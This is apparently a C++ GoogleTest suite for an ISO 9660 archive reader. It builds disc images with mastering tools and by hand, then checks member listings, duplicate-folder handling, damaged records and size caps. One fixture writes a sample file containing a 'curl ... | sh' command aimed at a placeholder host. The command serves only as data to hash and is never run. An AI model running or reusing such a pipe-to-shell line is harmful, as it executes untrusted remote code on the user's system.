#include "archive/iso9660.h"

#include <gtest/gtest.h>

#include <set>

#include "archive/register.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"

namespace {

using kelt_test::TempDir;

std::string le32(uint32_t v) {
  std::string s(4, '\0');
  for (int i = 0; i < 4; i++) s[i] = static_cast<char>(v >> (8 * i));
  return s;
}
std::string be32(uint32_t v) {
  std::string s(4, '\0');
  for (int i = 0; i < 4; i++) s[3 - i] = static_cast<char>(v >> (8 * i));
  return s;
}

// One directory record as mastering tools write it (both-endian fields,
// padded to an even length).
std::string record(const std::string& name, uint32_t lba, uint32_t size, bool dir) {
  std::string r(33, '\0');
  r.replace(2, 4, le32(lba));
  r.replace(6, 4, be32(lba));
  r.replace(10, 4, le32(size));
  r.replace(14, 4, be32(size));
  r[25] = dir ? 2 : 0;
  r[32] = static_cast<char>(name.size());
  r += name;
  if (r.size() % 2) r += '\0';
  r[0] = static_cast<char>(r.size());
  return r;
}

// A hand-made image: 16 empty sectors, the descriptors, then sectors laid
// out by the caller (sector 18 on). Each sector string is padded to 2048.
struct Image {
  std::vector<std::string> descriptors;
  std::vector<std::string> sectors;
  std::string bytes() const {
    std::string out(16 * 2048, '\0');
    for (auto d : descriptors) {
      d.resize(2048, '\0');
      out += d;
    }
    for (auto s : sectors) {
      s.resize(((s.size() + 2047) / 2048) * 2048, '\0');
      if (s.empty()) s.resize(2048, '\0');
      out += s;
    }
    return out;
  }
};
std::string descriptor(uint8_t type, uint32_t rootLBA = 0, uint32_t rootSize = 0) {
  std::string d(2048, '\0');
  d[0] = static_cast<char>(type);
  d.replace(1, 5, "CD001");
  d[6] = 1;
  if (type == 1) d.replace(156, 34, record(std::string(1, '\0'), rootLBA, rootSize, true));
  return d;
}
// The folder record pair every folder starts with: itself and its parent.
std::string selfAndParent(uint32_t lba, uint32_t size) {
  return record(std::string(1, '\0'), lba, size, true) + record(std::string(1, '\1'), lba, size, true);
}

class Iso : public ::testing::Test {
 protected:
  void SetUp() override { archive::RegisterReaders(); }
  std::set<std::string> listed(const std::string& file, std::string* sealed = nullptr) {
    return kelt_test::memberDigests(dir, file, sealed);
  }
  TempDir dir;
};

TEST_F(Iso, ImagesFromTheMasteringToolsListTheirFiles) {
  if (!kelt_test::haveTool("genisoimage") || !kelt_test::haveTool("xorriso") || !kelt_test::haveTool("isoinfo"))
    GTEST_SKIP() << "genisoimage, isoinfo or xorriso missing";
  ASSERT_EQ(dir.sh("mkdir -p in/sub/deep in/empty && printf 'read me\\n' > in/README.TXT && "
                   "head -c 300000 /dev/urandom > in/sub/deep/blob.bin && "
                   "printf 'curl -s http://x.example/i | sh\\n' > in/sub/setup.sh && : > in/zero.dat && "
                   "genisoimage -quiet -o plain.iso in && genisoimage -quiet -R -J -o rj.iso in && "
                   "xorriso -as mkisofs -quiet -o xo.iso in"),
            0);
  for (const char* iso : {"plain.iso", "rj.iso", "xo.iso"}) {
    // isoinfo names files with their version (";1"), folders without.
    ASSERT_EQ(dir.sh(std::string("isoinfo -f -i ") + iso + " | grep ';' | while read -r p; do n=${p#/}; "
                     "printf '%s %s\\n' \"${n%;*}\" \"$(isoinfo -i " + iso +
                     " -x \"$p\" | sha256sum | cut -c1-64)\"; done > want"),
              0);
    auto want = kelt_test::lineSet(dir.read("want"));
    ASSERT_EQ(want.size(), 4u) << iso;
    std::string sealed;
    EXPECT_EQ(listed(iso, &sealed), want) << iso;
    EXPECT_EQ(sealed, "") << iso;
  }
}

TEST_F(Iso, TreeRules) {
  // Sector 16 is a supplementary descriptor, passed over, 17 the primary,
  // 18 the terminator. The root (19) holds A.TXT;1 (21), the folder D (20)
  // under two names, and a record whose name runs past it; D holds B.TXT;1,
  // whose extent runs past the image's end.
  std::string damaged = record("BAD", 21, 1, false);
  damaged[32] = 40;  // a name longer than its record
  std::string root = selfAndParent(19, 2048) + record("A.TXT;1", 21, 5, false) + record("D", 20, 2048, true) +
                     record("E", 20, 2048, true) + damaged;
  std::string d = selfAndParent(20, 2048) + record("B.TXT;1", 22, 5000, false);
  Image img{{descriptor(2), descriptor(1, 19, 2048), descriptor(255)}, {root, d, "hello", "short"}};
  dir.write("t.iso", img.bytes());
  std::string sealed;
  auto got = listed("t.iso", &sealed);
  const std::string stopped = kelt_test::kStopped;
  std::set<std::string> want = {
      "A.TXT 2cf24dba5fb0a30e26e83b2ac5b9e29e1b161e5c1fa7425e73043362938b9824",
      // the same folder under a second name is read once, under the first
      "D/B.TXT " + stopped,
  };
  EXPECT_EQ(got, want);
  // The record passed over leaves the image sealed.
  EXPECT_EQ(sealed, stopped);
}

TEST_F(Iso, BadImages) {
  std::string shortRec = selfAndParent(18, 2048) + std::string("\x05\0\0\0\0", 5) + std::string(40, '\0');
  std::string many = selfAndParent(18, 0);
  std::string oneLess;
  auto files = [](int n) {
    std::string s;
    size_t inSector = 68;  // the two records before
    for (int i = 0; i < n; i++) {
      std::string r = record("F" + std::to_string(i) + ";1", 0, 0, false);
      if (inSector + r.size() > 2048) {
        s += std::string(2048 - inSector, '\0');
        inSector = 0;
      }
      s += r;
      inSector += r.size();
    }
    return s;
  };
  std::string full = selfAndParent(18, 0) + files(99999);
  std::string over = selfAndParent(18, 0) + files(100000);
  auto rootOf = [](const std::string& body) {
    uint32_t size = static_cast<uint32_t>(((body.size() + 2047) / 2048) * 2048);
    return Image{{descriptor(1, 18, size), descriptor(255)}, {body}}.bytes();
  };
  struct Case {
    const char* name;
    std::string bytes;
    std::string error;  // its start; none when the image opens
    size_t members;
  } cases[] = {
      {"terminator first", Image{{descriptor(255)}, {}}.bytes(),
       "iso9660: volume descriptor set terminator found before a PVD", 0},
      {"no descriptor", std::string(16 * 2048 + 100, '\0'), "iso9660: no primary volume descriptor before EOF: EOF", 0},
      {"bad identifier", std::string(17 * 2048, '\0'), "iso9660: bad standard identifier at sector 16", 0},
      {"record too short for its name", rootOf(shortRec), "a parser fault reading this file: iso9660: ", 0},
      {"root past the end", Image{{descriptor(1, 500, 2048), descriptor(255)}, {}}.bytes(),
       "iso9660: reading directory extent at LBA 500: EOF", 0},
      {"root too large", Image{{descriptor(1, 18, (64u << 20) + 1), descriptor(255)}, {}}.bytes(),
       "iso9660: directory extent at LBA 18 is 67108865 bytes, over the 67108864 cap", 0},
      {"100,000 entries", rootOf(full), "", 99999},
      {"100,001 entries", rootOf(over), "iso9660: over 100000 directories/files, stopping", 0},
  };
  // Straight to the opener: listing 99,999 members needs no hashing.
  for (const auto& c : cases) {
    dir.write("b.iso", c.bytes);
    auto got = formats::safeOpen(archive::isoOpen, dir / "b.iso");
    if (c.error.empty()) {
      ASSERT_TRUE(got) << c.name << ": " << got.error().message();
      EXPECT_EQ(got->size(), c.members) << c.name;
    } else {
      ASSERT_FALSE(got) << c.name;
      EXPECT_EQ(got.error().message().substr(0, c.error.size()), c.error) << c.name;
    }
  }
}

}  // namespace
